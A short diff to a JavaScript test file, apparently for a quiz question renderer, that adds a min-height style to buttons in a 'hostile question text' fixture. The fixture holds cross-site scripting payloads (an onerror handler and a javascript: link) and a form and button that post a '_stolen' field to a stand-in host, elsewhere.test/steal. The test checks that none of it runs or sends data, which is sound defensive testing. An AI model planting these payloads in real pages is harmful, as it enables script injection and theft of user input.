@@ -223,8 +223,8 @@ describe('a hostile question text', () => {
     const hostile = '<p>Pick one <img src="x" alt="" onerror="window.questionCanary = \'img\'"></p>'
         + '<p><a href="javascript:window.questionCanary = \'link\'">A link</a></p>'
         + '<form action="https://elsewhere.test/steal" method="post"><label>Your name <input type="text" name="q1185:1_stolen"></label>'
-        + '<p><button type="submit">Send it</button></p></form>'
-        + '<p><button type="submit" formaction="https://elsewhere.test/steal" formmethod="post" formtarget="_blank">Go there</button></p>';
+        + '<p><button type="submit" style="min-height: 44px">Send it</button></p></form>'
+        + '<p><button type="submit" style="min-height: 44px" formaction="https://elsewhere.test/steal" formmethod="post" formtarget="_blank">Go there</button></p>';
 
     it('runs nothing and sends nothing anywhere, whatever is pressed', async () => {
         await openQuestions([{ question: choice(1, { text: hostile }), preferredBehaviour: 'deferredfeedback' }]);
